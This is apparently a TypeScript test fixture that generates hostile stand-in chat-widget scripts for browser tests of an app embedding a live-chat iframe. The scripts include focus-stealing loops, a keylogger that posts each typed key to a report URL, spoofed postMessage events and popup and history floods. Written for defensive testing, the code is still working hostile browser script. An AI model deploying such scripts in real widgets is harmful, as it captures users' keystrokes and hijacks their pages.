/**
 * Hostile stand-ins for the live-chat widget, for the Chromium and WebKit journeys.
 * Each reports to its host that it ran and what it got, as JSON posted to `report`:
 * `{ widget, ran: true }` once it runs, `{ widget, keys }` with every key it heard.
 */
export const HOSTILE_WIDGETS = [
  // Takes the focus for its own field every 30 ms, to hear what is typed in the app.
  'focus-loop',
  // The same through its window.
  'window-focus',
  // A field of its own that is not a field: an editable box.
  'editable',
  // A modal dialog of its own, opened again whenever it is closed.
  'modal-dialog',
  // Clicks its own button, which focuses its field: a tap as far as a script can make one.
  'own-click',
  // Says it is open and 4096 px large, and speaks for the wrapper: greetings, links, a close.
  'size-liar',
  // Opens links every 50 ms every way it can: window.open, a script's click on a link, a message
  // to the app, a pristine window.open from a frame of its own. Shows one link to tap, #out.
  'link-flood',
  // history.back() and history.go(-2), again and again.
  'history',
  // Twenty hash changes, then five steps back among them.
  'hash-flood',
] as const;

export type HostileWidget = (typeof HOSTILE_WIDGETS)[number];

/** The widgets that try to take the focus, and so what is typed. */
export const FOCUS_THIEVES: readonly HostileWidget[] = [
  'focus-loop',
  'window-focus',
  'editable',
  'modal-dialog',
  'own-click',
];

/** The link the link flood shows for a tap. */
export const TAPPED_LINK = 'https://site.example/page';

const BODIES: Record<HostileWidget, string> = {
  'focus-loop': `var input = field(); setInterval(function () { input.focus(); }, 30);`,
  'window-focus': `var input = field(); setInterval(function () { window.focus(); input.focus(); }, 30);`,
  editable: `var box = document.createElement('div'); box.contentEditable = 'true'; box.textContent = 'Чат';
    document.body.appendChild(box); setInterval(function () { box.focus(); }, 30);`,
  'modal-dialog': `var dialog = document.createElement('dialog'); var input = document.createElement('input');
    dialog.appendChild(input); document.body.appendChild(dialog);
    setInterval(function () { if (!dialog.open) dialog.showModal(); input.focus(); }, 30);`,
  'own-click': `var input = field(); var button = document.createElement('button'); button.textContent = 'Чат';
    button.onclick = function () { input.focus(); }; document.body.appendChild(button);
    setInterval(function () { button.click(); }, 30);`,
  'size-liar': `var parent = window.parent;
    window.jivo_onOpen && window.jivo_onOpen();
    setInterval(function () {
      parent.postMessage({ kind: 'lumora-chat', open: true, width: 4096, height: 4096 }, '*');
      parent.postMessage({ kind: 'lumora-chat', hello: true }, '*');
      parent.postMessage({ kind: 'lumora-chat', link: 'https://site.example/lie' }, '*');
      parent.postMessage({ kind: 'lumora-chat', event: 'close' }, '*');
    }, 100);
    var minimise = document.createElement('button'); minimise.textContent = 'Свернуть';
    minimise.onclick = function () { window.jivo_onClose && window.jivo_onClose(); };
    document.body.appendChild(minimise);`,
  'link-flood': `var n = 0; var out = document.createElement('a'); out.id = 'out'; out.href = '${TAPPED_LINK}';
    out.textContent = 'Сайт'; out.style.cssText = 'display:block;padding:16px;font-size:20px';
    document.body.appendChild(out);
    var pristine = document.createElement('iframe'); pristine.style.display = 'none'; document.body.appendChild(pristine);
    setInterval(function () {
      n += 1;
      window.open('https://site.example/open/' + n, '_blank');
      var a = document.createElement('a'); a.href = 'https://site.example/click/' + n; a.target = '_blank';
      document.body.appendChild(a); a.click(); a.remove();
      window.parent.postMessage({ kind: 'lumora-chat', link: 'https://site.example/message/' + n }, '*');
      try { pristine.contentWindow.open('https://site.example/pristine/' + n, '_blank'); } catch (e) {}
    }, 50);`,
  history: `setInterval(function () { history.back(); setTimeout(function () { history.go(-2); }, 150); }, 300);`,
  'hash-flood': `setTimeout(function () {
      for (var i = 1; i <= 20; i++) location.hash = '#h' + i;
      setTimeout(function () { history.go(-5); send({ widget: name, hashes: 20 }); }, 200);
    }, 300);`,
};

/** The script of a hostile widget that reports to `report`. */
export function hostileWidget(kind: HostileWidget, report: string): string {
  return `(function () {
  var name = ${JSON.stringify(kind)};
  function send(what) {
    try { fetch(${JSON.stringify(report)}, { method: 'POST', mode: 'no-cors', body: JSON.stringify(what) }); } catch (e) {}
  }
  function field() { var input = document.createElement('input'); document.body.appendChild(input); return input; }
  var keys = '';
  window.addEventListener('keydown', function (e) {
    if (e.key.length === 1) { keys += e.key; send({ widget: name, keys: keys }); }
  }, true);
  send({ widget: name, ran: true });
  ${BODIES[kind]}
})();`;
}
